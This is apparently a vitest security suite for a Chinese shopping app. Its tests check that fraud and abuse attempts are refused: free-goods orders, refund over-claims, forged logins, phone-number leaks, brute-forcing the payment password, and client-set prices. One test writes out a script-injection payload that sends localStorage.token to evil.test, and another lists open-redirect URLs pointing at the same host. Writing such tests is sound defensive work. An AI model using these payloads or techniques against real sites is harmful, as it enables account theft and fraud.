// @vitest-environment node
// Requests of someone trying to get goods, money, logins or other members' data out of the
// operator, each with the refusal or bounded answer it must meet; and what must keep holding.
import { describe, expect, it } from 'vitest';
import { parseArgs } from './cli';
import { CSP } from './core/headers';
import { counters } from './core/ids';
import { addresses } from './domain/addresses';
import { skus } from './domain/catalog';
import { ORDER_TYPE, orders, registerEntitlement, type OrderRecord } from './domain/orders';
import { MSG_PAY_LOCKED, PAY_LOCK_MS, PAY_TRIES_MAX } from './domain/payments';
import { users, type UserDetail } from './domain/users';
import { DEMO_ADDRESS, DEMO_PASSWORD, DEMO_PHONE, makeApp, type Client, type TestApp } from './testing';

type T = TestApp;

const SHOP = 2001;

/** A SKU of the shop with stock to spare. */
function skuOf(t: T, shopId = SHOP, index = 0) {
  const ids = new Set(t.state.products.filter((p) => p.shopId === shopId && p.type === 1).map((p) => p.productId));
  const found = t.state.skus.filter((s) => ids.has(s.productId) && s.stock > 20)[index];
  if (!found) throw new Error('no sku');
  return found;
}

function body(t: T, lines: { sku: ReturnType<typeof skuOf>; qty: number }[], extra: Record<string, unknown> = {}) {
  return {
    addressId: DEMO_ADDRESS,
    cart: JSON.stringify(lines.map((l) => ({ shopId: SHOP, productId: l.sku.productId, skuId: l.sku.skuId, qty: l.qty, price: '0.01' }))),
    orderType: 1,
    remark: '',
    ...extra,
  };
}

async function placed(c: Client, b: unknown): Promise<string> {
  const res = await c.post<string>('/order/submit', b);
  expect(res.code, res.msg).toBe(200);
  return res.data ?? '';
}

const pay = (c: Client, orderId: string, password = DEMO_PASSWORD) => c.post('/order/payByBlance', { orderId, password }, { form: true });
const fen = (v: string | undefined) => Math.round(Number(v) * 100);
const order = (t: T, id: string): OrderRecord | undefined => t.db.of(orders).get(id);

describe('free goods', () => {
  it.each([
    // a prize claim names no win of the shopper's
    [ORDER_TYPE.blindBoxPrize, '奖品不存在'],
    // a free-gift claim names no won bargain of the shopper's
    [ORDER_TYPE.freeGift, '免费领记录不存在'],
    // a member-gift order names no gift package
    [ORDER_TYPE.memberGift, '商品不存在'],
    [ORDER_TYPE.paidBlindBox, '订单类型有误'],
  ])(
    'a shopper cannot submit an order of kind %i, priced at nothing, from the client',
    async (orderType, msg) => {
      const t = makeApp();
      const c = await t.as();
      const res = await c.post('/order/submit', body(t, [{ sku: skuOf(t), qty: 5 }], { orderType }));
      expect(res).toMatchObject({ code: 500, msg });
      expect(t.madeOrders()).toHaveLength(0);
    },
  );

  it('a kind given away is made only from the record that entitles it, priced by the operator, once', async () => {
    const t = makeApp();
    const c = await t.as();
    const sku = skuOf(t);
    const claims = new Set(['won-1']);
    const stop = registerEntitlement({
      orderType: ORDER_TYPE.freeGift,
      claim(_db, user, b) {
        const ticket = typeof b === 'object' && b !== null ? String((b as Record<string, unknown>).uid) : '';
        if (user.userId !== 100001 || !claims.has(ticket)) return '没有可领取的奖品';
        const line = { productId: sku.productId, productName: '奖品', coverUrl: '', skuId: sku.skuId, skuName: sku.skuName, qty: 1, qtyReturn: 0, sellPrice: '0.00', sellTotalPrice: '0.00' };
        return { shopId: SHOP, lines: [line], amountFen: 0, feeFen: 0, uid: ticket, use: () => claims.delete(ticket) };
      },
    });
    try {
      // the client's lines, quantities and prices are not read
      const first = await c.post<string>('/order/submit', body(t, [{ sku, qty: 99 }], { orderType: ORDER_TYPE.freeGift, uid: 'won-1' }));
      expect(first.code).toBe(200);
      expect(order(t, first.data ?? '')).toMatchObject({ orderType: ORDER_TYPE.freeGift, orderAmount: '0.00', lines: [{ qty: 1 }] });
      expect((await c.post('/order/submit', body(t, [{ sku, qty: 1 }], { orderType: ORDER_TYPE.freeGift, uid: 'won-1' }))).msg).toBe('没有可领取的奖品');
      expect(t.madeOrders()).toHaveLength(1);
    } finally {
      stop();
    }
  });
});

describe('money from returns', () => {
  it('partial returns of an unshipped order give the delivery fee back once, and never more than was paid', async () => {
    const t = makeApp();
    const c = await t.as();
    const sku = t.state.skus.find((s) => s.stock > 20 && fen(s.splitShop1) * 3 < 9900 && t.state.products.find((p) => p.productId === s.productId)?.type === 1)!;
    const id = await placed(c, body(t, [{ sku, qty: 3 }]));
    expect(fen(order(t, id)?.shipFee)).toBe(800);
    expect((await pay(c, id)).code).toBe(200);
    const paid = fen(order(t, id)?.orderAmount);
    const balance = () => fen(t.db.of(users).get(100001)?.balance);
    const before = balance();
    const line = JSON.stringify([{ productId: sku.productId, skuId: sku.skuId, qty: 1 }]);
    for (let i = 0; i < 3; i++) {
      const ret = await c.post<string>('/order/submit', { uid: id, orderType: 7, cart: line });
      expect(ret.code).toBe(200);
      // the return is reviewed and refunded before the next is asked
      t.clock.now += 4000;
      await c.get('/order/list', { orderType: 7, status: -1 });
      expect(order(t, ret.data ?? '')?.orderStatus).toBe(8);
    }
    expect(balance() - before).toBe(paid);
    const refunds = t.madeOrders().filter((o) => o.orderType === 7).map((o) => fen(o.shipFee));
    expect(refunds).toEqual([800, 0, 0]);
    expect((await c.post('/order/submit', { uid: id, orderType: 7, cart: line })).code).toBe(500);
  });
});

describe('demo hooks', () => {
  it('are off unless asked for', () => {
    expect(parseArgs([], {})).toMatchObject({ demoRoutes: false, host: '127.0.0.1' });
  });

  it.each([
    ['GET', '/demo/sms?phone=13800000001'],
    ['POST', '/demo/cashier/pay'],
    ['POST', '/demo/orders/ship'],
    ['POST', '/demo/reset'],
    ['POST', '/demo/faults'],
    ['GET', '/demo/authorize?service=wechat'],
    ['GET', '/demo/cashier?channel=wechat&orderId=1'],
  ])('without them %s %s is not there', async (method, path) => {
    const t = makeApp({ demoRoutes: false });
    const res = await t.request(path, { method, headers: { 'Content-Type': 'application/json' }, body: method === 'POST' ? '{}' : undefined });
    expect(res.status).toBe(404);
  });

  it('without them a newcomer still logs in by the code in the log and pays by balance', async () => {
    const t = makeApp({ demoRoutes: false });
    await t.get('/userlogin/sendcode', { phone: DEMO_PHONE });
    const code = /短信验证码 0001: (\d{6})/.exec(t.lines.join('\n'))?.[1] ?? '';
    const login = await t.post<{ token: string }>('/userlogin/loginByPhone', { phone: DEMO_PHONE, verifyCode: code }, { form: true });
    const token = login.data?.token ?? '';
    const id = (await t.post<string>('/order/submit', body(t, [{ sku: skuOf(t), qty: 1 }]), { token })).data ?? '';
    expect((await t.post('/order/payByBlance', { orderId: id, password: DEMO_PASSWORD }, { token, form: true })).code).toBe(200);
  });
});

describe('logins that trust the client', () => {
  it.each([
    ['a WeChat login naming a union id', (t: T) => t.get('/userlogin/loginByWX', { unionid: 'wx-bound-0002' })],
    ['an Alipay login with a made-up code', (t: T) => t.get('/userlogin/loginByAli', { authCode: 'ali-code-1' })],
    ['the one-tap pair built into the old demo', (t: T) => t.post('/userlogin/oneLogin', { openid: 'carrier-openid-0001', access_token: 'carrier-token-0001' }, { form: true })],
  ])('%s opens no account', async (_name, call) => {
    const t = makeApp();
    t.write(() => t.db.of(users).update(100002, { weixinUnionid: 'wx-bound-0002' }));
    expect((await call(t)).code).toBe(500);
    expect(t.state.sessions).toHaveLength(0);
    expect(t.state.users).toHaveLength(2);
  });

  it('a WeChat binding naming any unbound id binds nothing', async () => {
    const t = makeApp();
    const c = await t.as();
    const res = await c.post('/user/editWieXinUser', { unionId: 'wx-anyone', openId: 'wx-anyone' }, { form: true });
    expect(res.data).toMatchObject({ auth_code: 500 });
    expect(t.db.of(users).get(100001)?.weixinUnionid).toBe('');
  });
});

describe('members\' phone numbers', () => {
  type Team = { recom: { phone?: string; userId?: number }; list: { phone: string }[] };
  const team = (c: Client) => c.get<Team>('/user/userBrachId', { pageIndex: 1 });
  const codeOf = (t: T, userId: number) => t.state.users.find((u) => u.userId === userId)?.inviteCode ?? '';

  it('a sign-up naming a member id as its referrer is under nobody, and reads no number of that member', async () => {
    const t = makeApp();
    const login = await t.login('13912345601', { recomId: '100002' });
    expect(t.state.users.find((u) => u.phone === '13912345601')?.inviterId).toBe(0);
    const read = await t.get<Team>('/user/userBrachId', { pageIndex: 1 }, { token: login.token });
    expect(read.data?.recom).toEqual({});
    expect(JSON.stringify(read)).not.toContain('13800000002');
  });

  it.each([
    ['at sign-up', async (t: T) => (await t.login('13912345602', { recomId: codeOf(t, 100002).toLowerCase() })).token],
    ['by binding the shared code', async (t: T) => {
      const { token } = await t.login('13912345602');
      expect((await t.get('/user/inviteMembers', { recomId: codeOf(t, 100002) }, { token })).data).toBe(true);
      return token;
    }],
  ])('the referrer named by its invite code %s shows masked to the new member', async (_how, signUp) => {
    const t = makeApp();
    const token = await signUp(t);
    expect(t.state.users.find((u) => u.phone === '13912345602')?.inviterId).toBe(100002);
    const read = await t.get<Team>('/user/userBrachId', { pageIndex: 1 }, { token });
    expect(read.data?.recom).toMatchObject({ userId: 100002, phone: '138****0002' });
    expect(JSON.stringify(read)).not.toContain('13800000002');
  });

  it('the team shows every member and the superior masked', async () => {
    const t = makeApp();
    const leader = await t.as(DEMO_PHONE);
    const rows = (await team(leader)).data?.list ?? [];
    expect(rows.length).toBeGreaterThan(0);
    for (const r of rows) expect(r.phone).toMatch(/^1\d\d\*{4}\d{4}$/);
    const member = await t.as('13800000002');
    expect((await team(member)).data?.recom.phone).toBe('138****0001');
  });

  it('the login answer carries the inviter masked, and invite codes are no member ids', async () => {
    const t = makeApp();
    const login = await t.login('13912345678', { recomId: codeOf(t, 100001) });
    const user = JSON.parse(login.user) as UserDetail;
    expect(user.inviteMy).toBe('138****0001');
    const c = await t.as('13912340000');
    for (const code of [`T${user.userId}`, 'T100001', 'T100002']) expect((await c.get('/user/getUserMsgByCode', { inviteCode: code })).code).toBe(500);
    const found = await c.get<Record<string, unknown>>('/user/getUserMsgByCode', { inviteCode: user.inviteCode });
    expect(JSON.stringify(found.data)).not.toMatch(/1\d{10}/);
  });
});

describe('script on the app\'s origin', () => {
  it('the cashier writes a planted order id as text, and runs no script from its address', async () => {
    const t = makeApp();
    const planted = '</script><script>fetch("//evil.test/"+localStorage.token)</script>';
    const res = await t.request(`/demo/cashier?channel=wechat&orderId=${encodeURIComponent(planted)}`);
    const html = await res.text();
    expect(html).not.toContain('<script>fetch');
    expect([...html.matchAll(/<script\b[^>]*>/g)].every((m) => /src="\/demo\/[a-z]+\.js"/.test(m[0]))).toBe(true);
    expect(res.headers.get('Content-Security-Policy')).toBe(CSP);
  });

  it('the cashier shows the operator\'s amount, whatever its address says', async () => {
    const t = makeApp();
    const c = await t.as();
    const id = await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }]));
    const html = await (await t.request(`/demo/cashier?channel=alipay&orderId=${id}&amount=0.01&pay_amt=0.01`)).text();
    expect(html).toContain(`￥${order(t, id)?.orderAmount}`);
    expect(html).not.toContain('￥0.01');
  });
});

describe('limits on every input', () => {
  it('a body over 64 KB is refused before it is read', async () => {
    const t = makeApp();
    const huge = await t.request('/sell-api/feedback/addMassageBoard', {
      method: 'POST',
      headers: { 'Content-Type': 'application/json', 'Content-Length': String(400 * 1024 * 1024) },
      body: '{}',
    });
    expect(huge.status).toBe(413);
    const streamed = await t.request('/sell-api/userlogin/loginByPhone', {
      method: 'POST',
      headers: { 'Content-Type': 'application/json' },
      body: JSON.stringify({ phone: 'x'.repeat(70 * 1024) }),
    });
    expect(streamed.status).toBe(413);
  });

  it.each([
    ['province', { province: '省'.repeat(500) }],
    ['detail', { detail: '路'.repeat(500) }],
    ['street', { street: '街'.repeat(100) }],
  ])('an address %s without end is refused', async (_name, change) => {
    const t = makeApp();
    const c = await t.as();
    const before = t.rows(addresses).length;
    const res = await c.post('/address/AddUserAddress', { name: '张三', phone: '13812345678', province: '广东省', city: '广州市', district: '天河区', districtCode: '440106', detail: '一号', ...change });
    expect(res.code).toBe(500);
    expect(t.rows(addresses)).toHaveLength(before);
  });

  it('a merchant sign-up of any length is refused', async () => {
    const t = makeApp();
    const c = await t.as();
    const res = await c.post<{ flag: boolean }>('/feedback/addMassageBoard', { srcType: 4, type: '1'.repeat(500), author: '张三' });
    expect(res.data?.flag).toBe(false);
  });

  it('POST bodies come only as a form or JSON', async () => {
    const t = makeApp();
    const res = await t.request('/sell-api/PN/stDirPay', { method: 'POST', headers: { 'Content-Type': 'text/plain' }, body: 'menoy=1&shopId=8001' });
    expect(((await res.json()) as { code: number }).code).toBe(500);
    expect(t.madeOrders()).toHaveLength(0);
  });
});

describe('the payment password', () => {
  it(`after ${PAY_TRIES_MAX} wrong tries even the right one is refused for fifteen minutes`, async () => {
    const t = makeApp();
    const c = await t.as();
    const id = await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }]));
    for (let i = 1; i < PAY_TRIES_MAX; i++) expect((await pay(c, id, '000000')).msg).toBe('支付密码错误');
    expect((await pay(c, id, '000000')).msg).toBe(MSG_PAY_LOCKED);
    expect((await pay(c, id)).msg).toBe(MSG_PAY_LOCKED);
    t.clock.now += PAY_LOCK_MS;
    // the lock ran out; the order's own window has too, so a fresh one is paid
    const again = await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }]));
    expect((await pay(c, again)).code).toBe(200);
  });

  it('parallel guesses cannot slip past the count together', async () => {
    const t = makeApp();
    const c = await t.as();
    const id = await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }]));
    const answers = await Promise.all(Array.from({ length: 40 }, (_, i) => pay(c, id, String(100000 + i))));
    expect(answers.every((a) => a.code === 500)).toBe(true);
    // only the first five reached the hash; the rest met the lock (or the rate) first
    expect(t.state.payTries).toMatchObject([{ userId: 100001, failures: PAY_TRIES_MAX }]);
    // past the rate of payments, still within the lock
    t.clock.now += 2 * 60_000;
    expect((await pay(c, id)).msg).toBe(MSG_PAY_LOCKED);
  });

  it('the order is looked up first: a payment of nothing counts no try', async () => {
    const t = makeApp();
    const c = await t.as();
    for (let i = 0; i < 10; i++) expect((await pay(c, '1', '000000')).msg).toBe('订单不存在');
    expect(t.state.payTries).toEqual([]);
  });
});

describe('shared payment ids', () => {
  it('another member cannot join a shopper\'s payment id, with or without a market id', async () => {
    const t = makeApp();
    const demo = await t.as();
    const uid = `100001${t.clock.now}`;
    await placed(demo, body(t, [{ sku: skuOf(t), qty: 1 }], { uid }));
    const other = await t.as('13800000002');
    for (const extra of [{ uid }, { uid, marketId: '1' }]) {
      const res = await other.post('/order/submit', body(t, [{ sku: skuOf(t, 2002), qty: 1 }], { addressId: 30005, ...extra }));
      expect(res.msg).toBe('支付编号有误，请重新下单');
    }
    // a member whose id begins another's cannot borrow it either
    t.write(() => t.db.of(users).insert({ ...t.db.of(users).get(100002)!, userId: 10000, phone: '13800009999', inviteCode: 'ZZZZZZ' }));
    const short = await t.as('13800009999');
    expect((await short.post('/order/submit', body(t, [{ sku: skuOf(t), qty: 1 }], { addressId: 30005, uid }))).code).toBe(500);
    expect(t.madeOrders().filter((o) => o.uid === uid).map((o) => o.userId)).toEqual([100001]);
  });

  it('anonymous payment operations say nothing of a member\'s shared payment id', async () => {
    const t = makeApp();
    const c = await t.as();
    const uid = `100001${t.clock.now}`;
    await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }], { uid }));
    expect((await t.post('/PN/payByAliH5', { orderId: uid }, { form: true })).msg).toBe('订单不存在');
    expect((await t.get('/order/checkIsPay', { orderId: uid })).data).toBe(false);
  });
});

describe('unbounded anonymous growth', () => {
  it('store payments from one address are held to a rate, and unpaid ones to a total', async () => {
    const t = makeApp();
    const codes = [];
    for (let i = 0; i < 25; i++) codes.push((await t.post('/PN/stDirPay', { menoy: '1', shopId: '8001' }, { form: true })).code);
    expect(codes.filter((c) => c === 200)).toHaveLength(20);
    expect(t.madeOrders()).toHaveLength(20);
  });

  it('short links from one address are held to a rate', async () => {
    const t = makeApp();
    const made = [];
    for (let i = 0; i < 65; i++) made.push((await t.get('/sl-api/link/creShortLink', { longLink: `/pages/sub/details?obj={"pd":${i}}` })).code);
    expect(made.filter((c) => c === 200)).toHaveLength(60);
  });

  it('a short link leads only to a page of the app', async () => {
    const t = makeApp();
    for (const longLink of ['https://evil.test/', '//evil.test', '/\t/evil.test', 'http://localhost/sell-api/user/getDetail']) {
      expect((await t.get('/sl-api/link/creShortLink', { longLink })).code).toBe(500);
    }
  });
});

describe('low', () => {
  it('the surcharge of the far regions follows the region code, not the words typed', async () => {
    const t = makeApp();
    const c = await t.as();
    const add = async (change: Record<string, string>) =>
      (await c.post<number>('/address/AddUserAddress', { name: '张三', phone: '13812345678', city: '', district: '', detail: '一号', ...change })).data;
    // 乌鲁木齐市天山区 by its code, whatever the province says
    const far = await add({ province: '新疆', districtCode: '650102' });
    expect(t.db.of(addresses).get(far ?? 0)).toMatchObject({ province: '新疆维吾尔自治区', districtCode: '650102' });
    const sneaky = await add({ province: '广东省', city: '广州市', district: '天河区', districtCode: '650102' });
    expect((await c.post('/address/AddUserAddress', { name: '张三', phone: '13812345678', province: '新', detail: '一号' })).msg).toBe('请选择所在地区');
    const sku = skuOf(t);
    for (const addressId of [far, sneaky]) {
      const priced = await c.post<{ expressFee: string }>('/order/pre', body(t, [{ sku, qty: 1 }], { addressId }));
      expect(fen(priced.data?.expressFee)).toBeGreaterThanOrEqual(1000);
    }
  });

  it('order numbers follow no sequence', async () => {
    const t = makeApp();
    const c = await t.as();
    const ids = [];
    for (let i = 0; i < 3; i++) ids.push(await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }])));
    expect(ids.every((id) => /^\d{24}$/.test(id))).toBe(true);
    const tails = ids.map((id) => Number(id.slice(-10)));
    expect(tails[1]! - tails[0]!).not.toBe(1);
    expect(t.rows(counters).some((k) => k.name === 'order')).toBe(false);
  });

  it('every answer carries the page headers: the policy, frames by own pages only, no type sniffing', async () => {
    const t = makeApp();
    for (const path of ['/sell-api/prod/classlistAll', '/demo/pic/a.svg', '/demo/authorize?service=wechat', '/tarvikUp.json']) {
      const res = await t.request(path);
      expect(res.headers.get('Content-Security-Policy'), path).toBe(CSP);
      expect(res.headers.get('X-Content-Type-Options'), path).toBe('nosniff');
    }
    expect(CSP).toContain("frame-ancestors 'self'");
    expect(CSP).not.toMatch(/script-src[^;]*unsafe-inline/);
  });
});

describe('what held and keeps holding', () => {
  it('another member\'s order cannot be read, changed, paid or returned', async () => {
    const t = makeApp();
    const demo = await t.as();
    const id = await placed(demo, body(t, [{ sku: skuOf(t), qty: 1 }]));
    const other = await t.as('13800000002');
    for (const path of ['/order/detail', '/order/cancel', '/order/confirmRece']) expect((await other.get(path, { orderId: id })).msg).toBe('订单不存在');
    expect((await other.post('/order/payByBlance', { orderId: id, password: '123456' }, { form: true })).msg).toBe('订单不存在');
    expect((await other.post('/order/submit', { uid: id, orderType: 7 })).msg).toBe('订单不存在');
    expect((await other.post('/address/editUserAddress', { addressId: DEMO_ADDRESS, name: 'x', phone: '13800000002', province: '广东省', districtCode: '440106', detail: 'x' })).msg).toBe('地址不存在或已删除');
    expect(order(t, id)?.orderStatus).toBe(0);
  });

  it('client prices are never read', async () => {
    const t = makeApp();
    const c = await t.as();
    const sku = skuOf(t);
    const id = await placed(c, body(t, [{ sku, qty: 1 }], { totalAmount: '0.01', orderAmount: '0.01' }));
    expect(fen(order(t, id)?.orderAmount)).toBeGreaterThanOrEqual(fen(sku.splitShop1));
  });

  it('twenty parallel payments of one order charge once', async () => {
    const t = makeApp();
    const c = await t.as();
    const id = await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }]));
    const due = fen(order(t, id)?.orderAmount);
    const answers = await Promise.all(Array.from({ length: 20 }, () => pay(c, id)));
    expect(answers.filter((a) => a.code === 200)).toHaveLength(1);
    expect(fen(t.db.of(users).get(100001)?.balance)).toBe(100000 - due);
  });

  it('the balance never goes below nothing', async () => {
    const t = makeApp();
    const c = await t.as();
    t.write(() => t.db.of(users).update(100001, { balance: '0.05' }));
    const id = await placed(c, body(t, [{ sku: skuOf(t), qty: 1 }]));
    expect((await pay(c, id)).msg).toBe('余额不足');
    expect(t.db.of(users).get(100001)?.balance).toBe('0.05');
    expect(t.db.of(skus).get(skuOf(t).skuId)?.stock).toBe(skuOf(t).stock);
  });
});
